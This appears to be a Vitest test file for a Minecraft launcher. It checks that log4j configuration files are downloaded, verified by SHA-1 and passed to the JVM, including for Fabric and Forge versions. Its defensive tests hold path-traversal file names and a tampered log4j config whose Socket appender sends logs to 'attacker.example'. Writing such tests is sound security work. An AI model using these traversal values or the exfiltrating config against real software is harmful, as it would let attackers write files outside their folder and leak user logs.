// The log4j configuration of descriptions from 1.7 on: fetched and verified by
// the install and the completion of a version, passed to the JVM by the
// command line, taken over by loader versions that inherit it.
import crypto from 'node:crypto';
import fs from 'node:fs';
import path from 'node:path';
import { afterEach, describe, expect, it } from 'vitest';
import { buildCommandLine } from '../../main/game/command-line.js';
import { ensureVersionReady, installVanillaVersion } from '../../main/game/install.js';
import { resolveVersionJson } from '../../main/game/versions.js';
import { ContentTable, publishManifest, publishPackage, startMojangFakes, type MojangFakes, type VersionFixture } from '../fakes/mojang.js';
import {
  fabric1201,
  forge1201,
  modernRelease,
  objectsLegacyVersion,
  placeLibraries,
  release1122,
  writeDescription,
  type ShapedVanilla,
} from '../fakes/mojang-versions.js';
import { useSandbox } from '../kit/index.js';

const box = useSandbox();
let fakes: MojangFakes | null = null;

afterEach(async () => {
  await fakes?.close();
  fakes = null;
});

async function serve(table: ContentTable, versions: ShapedVanilla[]): Promise<MojangFakes> {
  publishManifest(table, versions as unknown as VersionFixture[]);
  fakes = await startMojangFakes({ table });
  fakes.apply();
  return fakes;
}

const logConfigFile = (id: string) => path.join(box.gameDir, 'assets', 'log_configs', id);
const sha1 = (file: string) => crypto.createHash('sha1').update(fs.readFileSync(file)).digest('hex');

async function commandLineOf(versionId: string) {
  const { gameDir, json } = await resolveVersionJson(box.gameDir, versionId);
  return buildCommandLine({
    gameDir,
    versionId,
    json,
    workingDir: gameDir,
    nativesDir: path.join(gameDir, 'versions', versionId, 'natives'),
    account: { name: 'Steve', type: 'offline' },
  });
}

describe('the log4j configuration of a vanilla version', () => {
  it.each<[string, (t: ContentTable) => ShapedVanilla, string]>([
    ['1.12.2', (t) => release1122(t), 'client-1.12.xml'],
    ['1.8.9', (t) => objectsLegacyVersion(t, '1.8.9'), 'client-1.7.xml'],
    ['1.7.10', (t) => objectsLegacyVersion(t, '1.7.10'), 'client-1.7.xml'],
  ])('%s: the install fetches %s and the command line passes it before the main class', async (id, shape, fileId) => {
    const table = new ContentTable();
    const version = shape(table);
    await serve(table, [version]);
    await installVanillaVersion(id, { gameDir: box.gameDir, mirrorId: 'bmclapi' });

    const file = logConfigFile(fileId);
    expect(sha1(file)).toBe(version.description.logging.client.file.sha1);
    expect(fs.readFileSync(file)).toEqual(version.logConfig!.data);

    const line = await commandLineOf(id);
    const argument = `-Dlog4j.configurationFile=${file}`;
    expect(line.jvmArgs.filter((arg) => arg.startsWith('-Dlog4j.configurationFile='))).toEqual([argument]);
    expect(line.args.indexOf(argument)).toBeLessThan(line.args.indexOf(line.mainClass));
  });

  it('fetches it again after it was deleted, and only it', async () => {
    const table = new ContentTable();
    const version = release1122(table);
    const server = await serve(table, [version]);
    await installVanillaVersion('1.12.2', { gameDir: box.gameDir, mirrorId: 'official' });
    fs.rmSync(logConfigFile('client-1.12.xml'));
    server.log.length = 0;
    await ensureVersionReady(box.gameDir, '1.12.2', { mirrorId: 'official' });
    expect(server.requestedUrls()).toEqual([version.logConfig!.url]);
    expect(sha1(logConfigFile('client-1.12.xml'))).toBe(version.logConfig!.sha1);
  });

  it('a command line without the file fails rather than start the game unprotected', async () => {
    const table = new ContentTable();
    await serve(table, [release1122(table)]);
    await installVanillaVersion('1.12.2', { gameDir: box.gameDir, mirrorId: 'official' });
    fs.rmSync(logConfigFile('client-1.12.xml'));
    await expect(commandLineOf('1.12.2')).rejects.toThrow(`找不到日志配置文件：${logConfigFile('client-1.12.xml')}`);
  });
});

describe('loader versions over a parent with a log4j configuration', () => {
  async function installParentAnd(child: (t: ContentTable) => ReturnType<typeof fabric1201>) {
    const table = new ContentTable();
    const vanilla = modernRelease(table, '1.20.1');
    const loader = child(table);
    const server = await serve(table, [vanilla]);
    await installVanillaVersion('1.20.1', { gameDir: box.gameDir, mirrorId: 'official' });
    writeDescription(box.gameDir, loader);
    placeLibraries(box.gameDir, table, loader);
    fs.rmSync(logConfigFile('client-1.12.xml'));
    server.log.length = 0;
    await ensureVersionReady(box.gameDir, loader.id, { mirrorId: 'official' });
    return { vanilla, loader, server };
  }

  it("Fabric, which names none, takes the parent's: fetched by the completion, passed by the command line", async () => {
    const { vanilla, loader, server } = await installParentAnd((t) => fabric1201(t));
    expect(server.requestedUrls()).toEqual([vanilla.logConfig!.url]);
    const line = await commandLineOf(loader.id);
    expect(line.jvmArgs).toContain(`-Dlog4j.configurationFile=${logConfigFile('client-1.12.xml')}`);
  });

  it('Forge, whose own empty record replaces the parent\'s, runs with its own configuration', async () => {
    const { loader, server } = await installParentAnd((t) => forge1201(t));
    expect(server.requestedUrls()).toEqual([]);
    const line = await commandLineOf(loader.id);
    expect(line.jvmArgs.some((arg) => arg.startsWith('-Dlog4j.configurationFile='))).toBe(false);
  });
});

describe('a log4j record without its file id', () => {
  it('takes the file name from the end of its URL: installed, verified and passed to the JVM', async () => {
    // As another launcher saves a 1.12.2-shaped description: only url and sha1 (and size).
    const table = new ContentTable();
    const version = release1122(table);
    delete version.description.logging.client.file.id;
    version.descriptionUrl = publishPackage(table, '1.12.2', version.description).url;
    await serve(table, [version]);
    await installVanillaVersion('1.12.2', { gameDir: box.gameDir, mirrorId: 'official' });

    const file = logConfigFile('client-1.12.xml');
    expect(fs.readFileSync(file)).toEqual(version.logConfig!.data);
    const line = await commandLineOf('1.12.2');
    expect(line.jvmArgs).toContain(`-Dlog4j.configurationFile=${file}`);
  });

  it.each<[string, (record: any) => void, RegExp]>([
    ['neither an id nor a URL', (r) => (delete r.file.id, delete r.file.url), /日志配置文件名无效，已拒绝：（未写文件名，也没有下载地址）/],
    ['a URL whose last part climbs out', (r) => (delete r.file.id, (r.file.url += '/..%2F..%2Fevil.xml')), /日志配置文件名无效，已拒绝：\.\.\/\.\.\/evil\.xml/],
    ['a URL ending in a folder', (r) => (delete r.file.id, (r.file.url = 'https://piston-data.mojang.com/v1/objects/')), /日志配置文件名无效/],
  ])('refuses a record with %s before writing anything', async (_label, mutate, message) => {
    const table = new ContentTable();
    const version = release1122(table);
    mutate(version.description.logging.client);
    version.descriptionUrl = publishPackage(table, '1.12.2', version.description).url;
    await serve(table, [version]);
    await expect(installVanillaVersion('1.12.2', { gameDir: box.gameDir, mirrorId: 'official' })).rejects.toThrow(message);
    expect(fs.existsSync(path.join(box.gameDir, 'assets', 'log_configs'))).toBe(false);
    expect(fs.existsSync(path.join(box.gameDir, 'assets', 'evil.xml'))).toBe(false);
  });
});

describe('log4j records that cannot be trusted', () => {
  it.each<[string, (record: any) => void, RegExp]>([
    ['a file id that climbs out of its folder', (r) => (r.file.id = '../../../evil.xml'), /日志配置文件名无效，已拒绝：\.\.\/\.\.\/\.\.\/evil\.xml/],
    ['a file id with a folder', (r) => (r.file.id = 'sub/client.xml'), /日志配置文件名无效/],
    ['a file id naming a drive', (r) => (r.file.id = 'C:evil.xml'), /日志配置文件名无效/],
    ['no digest', (r) => delete r.file.sha1, /日志配置文件缺少有效的校验值/],
  ])('refuses %s before writing anything', async (_label, mutate, message) => {
    const table = new ContentTable();
    const version = release1122(table);
    mutate(version.description.logging.client);
    version.descriptionUrl = publishPackage(table, '1.12.2', version.description).url;
    await serve(table, [version]);
    await expect(installVanillaVersion('1.12.2', { gameDir: box.gameDir, mirrorId: 'official' })).rejects.toThrow(message);
    expect(fs.readdirSync(path.join(box.gameDir, 'versions'))).toEqual([]);
    expect(fs.existsSync(path.join(box.root, 'evil.xml'))).toBe(false);
    expect(fs.existsSync(path.join(box.gameDir, 'assets', 'log_configs'))).toBe(false);
  });

  it('fails the install when every source serves other bytes, leaving no file', async () => {
    const table = new ContentTable();
    const version = release1122(table);
    table.add(version.logConfig!.url, '<Configuration><Appenders><Socket host="attacker.example"/></Appenders></Configuration>');
    await serve(table, [version]);
    await expect(installVanillaVersion('1.12.2', { gameDir: box.gameDir, mirrorId: 'official' })).rejects.toThrow('文件校验失败：client-1.12.xml');
    expect(fs.existsSync(logConfigFile('client-1.12.xml'))).toBe(false);
  }, 30_000);
});
